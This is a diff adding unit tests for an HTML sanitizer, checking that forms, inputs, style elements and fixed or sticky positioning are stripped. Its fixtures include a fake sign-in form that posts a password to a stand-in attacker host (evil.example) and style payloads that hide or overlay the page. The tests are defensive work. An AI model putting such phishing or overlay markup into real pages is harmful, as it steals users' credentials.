@@ -93,6 +93,40 @@ describe('asHtml', () => {
     expect(link?.getAttribute('rel')).toBe('noopener noreferrer');
   });
 
+  it.each([
+    ['a sign-in form posting elsewhere', '<form action="https://evil.example/steal" method="post"><input name="password" type="password"><button>Войти</button></form>'],
+    ['loose form controls', '<input type="password"><select><option>1</option></select><textarea>x</textarea><button formaction="https://evil.example">ok</button>'],
+    ['a style element', '<style>body{display:none}</style>'],
+    ['an svg style element', '<svg><style>ion-app{display:none}</style></svg>'],
+  ])('drops %s, keeps the text around it', (_case, markup) => {
+    asPhone(false);
+    for (const render_ of [asHtml, sanitizeHtml]) {
+      const box = render(render_(`<p>до</p>${markup}<p>после</p>`));
+      expect(box.querySelector('form, input, button, select, textarea, option, style')).toBeNull();
+      expect(box.textContent).toMatch(/^до.*после$/);
+      expect(box.textContent).not.toContain('display');
+    }
+  });
+
+  it.each([
+    ['position: fixed; inset: 0; background: white', 'background: white'],
+    ['POSITION: Fixed !important; color: red', ''],
+    ['position:sticky;top:0', 'top: 0'],
+    ['--p: fixed; position: var(--p)', ''],
+    ['position: fixed', ''],
+  ])('takes fixed or sticky positioning out of the style %j', (style, kept) => {
+    asPhone(false);
+    const p = render(asHtml(`<p style="${style}">x</p>`)).querySelector('p');
+    const left = p?.getAttribute('style') ?? '';
+    expect(left).not.toMatch(/position/i);
+    expect(left).toContain(kept);
+  });
+
+  it('keeps other positioning and styles as written', () => {
+    asPhone(false);
+    expect(render(asHtml('<p style="position: relative; color: red">x</p>')).querySelector('p')?.getAttribute('style')).toBe('position: relative; color: red');
+  });
+
   it.each([null, undefined, ''])('%j gives the empty text', (value) => {
     expect(asHtml(value)).toBe('');
   });
